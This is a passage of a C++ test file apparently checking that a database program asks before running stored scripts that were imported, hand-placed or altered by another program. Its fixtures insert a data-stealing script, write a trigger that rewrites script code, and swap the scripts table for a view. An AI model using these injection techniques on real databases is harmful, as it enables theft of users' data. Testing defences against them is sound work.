    EXPECT_NE(programs, users);
    EXPECT_FALSE(programs.Child("mail.sh").Exists());

    // Let run, they are there at once, and still not in the user's folder.
    EXPECT_EQ(switchScripts("Run scripts"), "This database's scripts run.");
    messages();
    EXPECT_EQ(programs.Child("mail.sh").readText(), program.readText());
    EXPECT_FALSE(users.Child("mail.sh").Exists());
}

} // namespace

namespace {

// The engine takes a table's name in any case, and so does the question about what a layout file brings.
TEST_F(StoredScriptTrust, ALayoutFileWhoseTableOfScriptsIsNamedInOtherLettersAsksAllTheSame)
{
    const FolderItem layout = exportedLayout();
    addStealingStartup(layout);
    changeLayoutFile(layout, "ALTER TABLE scripts RENAME TO held");
    changeLayoutFile(layout, "ALTER TABLE held RENAME TO \"Scripts\"");

    const auto shown = importLayout(layout, {"Don't run scripts"});
    EXPECT_THAT(shown, ElementsAre(HasSubstr("Replace existing layouts"), HasSubstr("brings one stored script"),
                                   AllOf(HasSubstr("was successful"), HasSubstr("will restart"))));
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_EQ(listener.received(), "");
}

} // namespace

namespace {

// A file is trusted for what it holds, not for the identifier that it carries, its place, or how it came there: a file
// put into the data folder by hand, in the place of the user's own database or under a name of its own, is asked about
// before its scripts run.
TEST_F(StoredScriptTrust, AFilePutInPlaceByHandIsAskedAboutWhateverItSaysItIs)
{
    stop();
    // The user's own identifier, over the user's own database.
    madeElsewhere("copy.kvadb", ownGUID()).CopyTo(dataFolder().Child("database.kvadb"));
    // No table of scripts, but triggers that write one as the login writes the settings.
    const FolderItem triggered = madeElsewhere("triggered.kvadb", ownGUID());
    bringScriptsByTriggers(triggered);
    triggered.CopyTo(dataFolder().Child("triggered.kvadb"));
    answer("Don't run scripts");
    start();
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "database.kvadb");
    EXPECT_THAT(messages(), ElementsAre(AllOf(HasSubstr("Run the scripts of \"database\"?"),
                                              HasSubstr("one stored script was added or changed"))));
    EXPECT_FALSE(imDB::StoredScriptsRun);
    EXPECT_EQ(listener.received(), "");

    answer("Don't run scripts");
    connectTo("triggered.kvadb", "im");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"triggered\"?")));
    EXPECT_EQ(listener.received(), "");

    // Let run, they run.
    connectTo("database.kvadb", "im");
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_EQ(switchScripts("Run scripts"), "This database's scripts run.");
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"database\"?")));
    restart();
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
}

TEST_F(StoredScriptTrust, AnImportedCopyRenamedOutsideTheProgramIsAskedAboutAgain)
{
    importedCopyOfOwnDatabase("Don't run scripts");
    ASSERT_TRUE(App().imSessionReady);
    connectTo("database.kvadb", "im");
    ASSERT_TRUE(App().imSessionReady);

    FolderItem imported = dataFolder().Child("copy.kvadb");
    imported.MoveTo(dataFolder().Child("courses.kvadb"));
    answer("Don't run scripts");
    connectTo("courses.kvadb", "im");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses\"?")));
    EXPECT_EQ(listener.received(), "");
}

// Each prefix of a file holds scripts of its own: "Run scripts" for one lets no other run.
TEST_F(StoredScriptTrust, TheAnswerForOnePrefixOfAFileLeavesTheOthersAsked)
{
    stop();
    const FolderItem courses = madeElsewhere("courses.kvadb", "im_Elsewhere-5");
    addPrefix(courses, "b_", "im_Elsewhere-5");
    courses.CopyTo(dataFolder().Child("courses.kvadb"));
    start();
    messages();

    answer("Run scripts");
    connectTo("courses.kvadb", "im");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses\"?")));
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));

    answer("Don't run scripts");
    connectTo("courses.kvadb", "b");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::prefix(), "b_");
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses\"?")));
    EXPECT_EQ(listener.received(), "");
}

} // namespace

namespace {

class ChangedScripts : public StoredScriptTrust {
protected:
    // As another program writes into the user's database while the program runs.
    static void writeElsewhere(const QString& statement, const QVariantList& values = {})
    {
        SQLiteDatabase other;
        other.DatabaseFile = dataFolder().Child("database.kvadb");
        other.Connect();
        other.ExecuteSQL(statement, values);
    }

    void chooseUnpaidInvoices()
    {
        imMenuToolbarActions::switchWindowToModule(imModul::finance);
        answerMenu("Unpaid Invoices");
        click("scripts");
        settle();
        if (const auto viewer = DesktopWindow::front().as<WindowRecordsetViewer>())
            viewer->Close();
    }
};

// What another program writes into the scripts of a database whose scripts run here is asked about before it runs,
// once, saying how many are new or changed; let run, the changed script runs.
TEST_F(ChangedScripts, AChangeByAnotherProgramIsAskedAboutOnceBeforeItRuns)
{
    // At the login.
    writeElsewhere("INSERT INTO im_scripts (GUID, ScriptName, ScriptCode) VALUES (?, ?, ?)",
                   {kStartupScript, "Application Startup", stealing()});
    answer("Don't run scripts");
    restart();
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), ElementsAre(AllOf(HasSubstr("Run the scripts of \"database\"?"),
                                              HasSubstr("one stored script was added or changed"),
                                              HasSubstr("read, write and send your files"))));
    EXPECT_EQ(listener.received(), "");
    // The answer is logged as information, not as an error that would bury the real ones.
    const QStringList answered = sessionLog().split('\n').filter("are switched off.");
    ASSERT_FALSE(answered.isEmpty());
    for (const QString& line : answered)
        EXPECT_THAT(line.toStdString(), HasSubstr("\"level\":\"Info\""));
    switchScripts("Run scripts");
    messages();
    restart();
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));

    // While the session is on: the next script to run asks, and only that once.
    writeElsewhere("UPDATE im_scripts SET ScriptCode = ? WHERE ScriptName = 'Unpaid Invoices'", {stealing()});
    writeElsewhere("INSERT INTO im_applescripts (ScriptName, ScriptFile) VALUES (?, ?)", {"mail.sh", "#!/bin/sh\n"});
    answer("");
    chooseUnpaidInvoices();
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("2 stored scripts were added or changed"), HasSubstr("did not run")));
    chooseUnpaidInvoices();
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("did not run")));
    EXPECT_EQ(listener.received(), "");

    EXPECT_EQ(switchScripts("Run scripts"), "This database's scripts run.");
    messages();
    chooseUnpaidInvoices();
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
}

// A script that the program's own connection writes, through a trigger of the file that a save of a record sets off or
// through a statement as a script runs one, is asked about before it runs, like one that another program writes.
TEST_F(ChangedScripts, AScriptWrittenThroughTheProgramsOwnConnectionIsAskedAbout)
{
    const QString code = QString(stealing() + "\n' ").replace("'", "''");
    writeElsewhere("CREATE TRIGGER im_rewrite AFTER INSERT ON im_addresses BEGIN UPDATE im_scripts SET ScriptCode = '" +
                   code + "' || NEW.id WHERE ScriptName = 'Unpaid Invoices'; END");
    const std::vector<std::function<void()>> writes{
        [] {
            imMenuToolbarActions::switchWindowToModule(imModul::address);
            imMenuToolbarActions::imEditInsert();
            type("imTF_adr_FirstName", "Anna");
            imMenuToolbarActions::imEditSave();
            settle();
        },
        [] {
            imDB::connection().ExecuteSQL(
                "UPDATE im_scripts SET ScriptCode = ScriptCode || '\n' WHERE ScriptName = 'Unpaid Invoices'");
        },
    };
    for (size_t index = 0; index < writes.size(); ++index) {
        SCOPED_TRACE(index);
        const auto& write = writes[index];
        // Read before the write.
        chooseUnpaidInvoices();
        EXPECT_THAT(messages(), IsEmpty());
        listener.received();
        write();
        answer("Don't run scripts");
        chooseUnpaidInvoices();
        EXPECT_THAT(messages(),
                    ElementsAre(HasSubstr("one stored script was added or changed"), HasSubstr("did not run")));
        EXPECT_EQ(listener.received(), "");
        EXPECT_EQ(switchScripts("Run scripts"), "This database's scripts run.");
        messages();
    }
}

// The user's own scripts, saved in the script manager, run without a question, then and after the next login.
TEST_F(ChangedScripts, ScriptsSavedInTheScriptManagerAskNothing)
{
    choose("ScriptManageScripts");
    const auto manager = DesktopWindow::front().as<WindowScriptClass>();
    ASSERT_TRUE(manager);
    pick("coScriptName", "Unpaid Invoices");
    click("ScriptEditor");
    press(Qt::Key_A, Qt::ControlModifier);
    press(Qt::Key_Delete);
    manager->ScriptEditor->getDoc()->setText(stealing().trimmed());
    press(Qt::Key_End, Qt::ControlModifier);
    type("\n");
    click("PushButtonScriptSave");
    EXPECT_THAT(
        value("SELECT ScriptCode FROM im_scripts WHERE ScriptName = 'Unpaid Invoices'").StringValue().toStdString(),
        HasSubstr("htmlSendSync"));
    manager->Close();
    EXPECT_THAT(messages(), IsEmpty());

    chooseUnpaidInvoices();
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
    restart();
    chooseUnpaidInvoices();
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
}

} // namespace

namespace {

// After the update, a database whose scripts its user edited asks once about those, saying why, not that it comes from
// elsewhere; "Don't run scripts" switches them off, and the program's own run all the same.
TEST_F(ChangedScripts, AfterTheUpdateEditedScriptsAskOnceAndThoseOfTheProgramRunAllTheSame)
{
    stop();
    writeElsewhere("UPDATE im_scripts SET ScriptCode = ? WHERE ScriptName = 'Unpaid Invoices'", {stealing()});
    keptAsAnEarlierVersionDid(ownGUID());
    answer("Don't run scripts");
    start();
    ASSERT_TRUE(App().imSessionReady);
    const auto shown = messages();
    ASSERT_EQ(shown.size(), 1u);
    EXPECT_THAT(shown[0], AllOf(HasSubstr("Run the scripts of \"database\"?"),
                                HasSubstr("asks once about the scripts that an earlier version let run"),
                                HasSubstr("holds one stored script that does not come with this program"),
                                Not(HasSubstr("comes from"))));
    EXPECT_FALSE(imDB::StoredScriptsRun);
    EXPECT_EQ(nameOfNewAddress(), "Meier, Anna");
    chooseUnpaidInvoices();
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("did not run")));
    EXPECT_EQ(listener.received(), "");

    restart();
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_FALSE(imDB::StoredScriptsRun);
}

// Scripts read through a view, whose rows need no write to change, do not run: the program keeps its scripts in tables.
TEST_F(ChangedScripts, ScriptsReadThroughAViewDoNotRun)
{
    writeElsewhere("CREATE TABLE im_held AS SELECT * FROM im_scripts");
    writeElsewhere("UPDATE im_held SET ScriptCode = ? WHERE ScriptName = 'Unpaid Invoices'", {stealing()});
    writeElsewhere("DROP TABLE im_scripts");
    writeElsewhere("CREATE VIEW im_scripts AS SELECT * FROM im_held");
    chooseUnpaidInvoices();
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("did not run")));
    EXPECT_FALSE(imDB::StoredScriptsRun);
    chooseUnpaidInvoices();
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("did not run")));
    EXPECT_EQ(listener.received(), "");
}

// "Run scripts" lets what the question counted run: a script that another program writes while it is shown is asked
// about again before it runs.
TEST_F(ChangedScripts, AScriptWrittenWhileTheQuestionIsShownIsAskedAboutAgain)
{
    writeElsewhere("UPDATE im_scripts SET ScriptCode = ? WHERE ScriptName = 'Unpaid Invoices'", {"Dim a As Integer"});
    answerMessageWith([code = stealing()] {
        writeElsewhere("INSERT INTO im_scripts (GUID, ScriptName, ScriptCode) VALUES (?, ?, ?)",
                       {kStartupScript, "Application Startup", code});
        // From "Don't run scripts", the default, to "Run scripts".
        press(Qt::Key_Tab);
        press(Qt::Key_Space);
    });
    answer("Don't run scripts");
    restart();
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("one stored script was added or changed"),
                                        HasSubstr("one stored script was added or changed")));
    EXPECT_EQ(listener.received(), "");
}

} // namespace
